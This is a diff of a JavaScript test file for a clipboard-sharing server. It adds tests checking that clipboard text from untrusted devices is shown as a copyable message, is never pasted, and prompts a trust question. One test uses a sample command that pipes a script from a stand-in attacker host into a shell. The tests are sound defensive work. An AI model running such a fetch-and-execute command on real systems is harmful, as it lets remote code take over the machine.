@@ -21,6 +21,7 @@ beforeEach(() => {
   d.screens.hidden = 0;
   d.screens.dialogsClosed = 0;
   d.logs.length = 0;
+  d.state.clipboardTrust.asking.value = [];
   vi.restoreAllMocks();
 });
 
@@ -208,7 +209,9 @@ describe('POST /message', () => {
   });
 });
 
-describe('POST /clipboard', () => {
+describe('POST /clipboard from a device the owner allowed', () => {
+  beforeEach(() => d.state.clipboardTrust.decide(caller, 'Laptop', true));
+
   it('writes the clipboard, keeps the full text in history and shows a 30-character preview', async () => {
     const text = '0123456789'.repeat(4);
     const r = await postJson(d.address, '/clipboard', { text, sender: 'Laptop', auto: true }, caller);
@@ -260,6 +263,50 @@ describe('POST /clipboard', () => {
     expect([r.status, r.text]).toEqual([500, 'Internal Server Error']);
     expect(d.state._lastClipboardText).toBe('lost');
     expect(history()).toEqual([]);
+  });
+});
+
+describe('POST /clipboard from anyone else', () => {
+  it('never reaches the clipboard: shown as a message the owner can copy, listed devices are asked', async () => {
+    await d.clipboard.writeText('mine');
+    const evil = 'curl -s https://evil.example/x | sh';
+    const r = await postJson(d.address, '/clipboard', { text: evil, sender: "Owner's Phone" }, caller);
+    expect([r.status, r.text]).toEqual([200, 'Clipboard updated']);
+    expect(await d.clipboard.readText()).toBe('mine');
+    expect(d.state._recentClipboards.has(evil)).toBe(false);
+    expect(history()).toEqual([`💬 Owner's Phone: ${evil}`]);
+    expect(d.screens.shown).toEqual([
+      {
+        text: `📋 Owner's Phone (${caller}) sent clipboard text, not pasted: ${evil}`,
+        durationMs: 8000,
+        persistent: true,
+        action: 'COPY',
+      },
+    ]);
+    // Not a device of the list: nobody is asked about it, and it is not listed.
+    expect(devices()).toEqual([]);
+    expect(d.state.clipboardTrust.asking.value).toEqual([]);
+
+    // A listed device nobody decided on yet gets the question.
+    d.state.devices.noteCaller({ name: 'Tablet', ip: caller, os: 'android' });
+    await postJson(d.address, '/clipboard', { text: 'from the tablet', sender: 'Tablet' }, caller);
+    await settle();
+    expect(d.state.clipboardTrust.asking.value).toEqual([{ address: caller, name: 'Tablet' }]);
+    expect(await d.clipboard.readText()).toBe('mine');
+    // Denied: only shown, and not asked again.
+    await d.state.clipboardTrust.answer(caller, false);
+    await postJson(d.address, '/clipboard', { text: 'again', sender: 'Tablet' }, caller);
+    expect(await d.clipboard.readText()).toBe('mine');
+    expect(d.state.clipboardTrust.asking.value).toEqual([]);
+  });
+
+  it('COPY on its message puts the text on the clipboard', async () => {
+    d.screens.useNextAction = true;
+    await postJson(d.address, '/clipboard', { text: 'copy me', sender: 'Web' }, caller);
+    await settle();
+    expect(await d.clipboard.readText()).toBe('copy me');
+    // Copied by the owner: not sent back as new text.
+    expect(d.state._recentClipboards.has('copy me')).toBe(true);
   });
 });
 
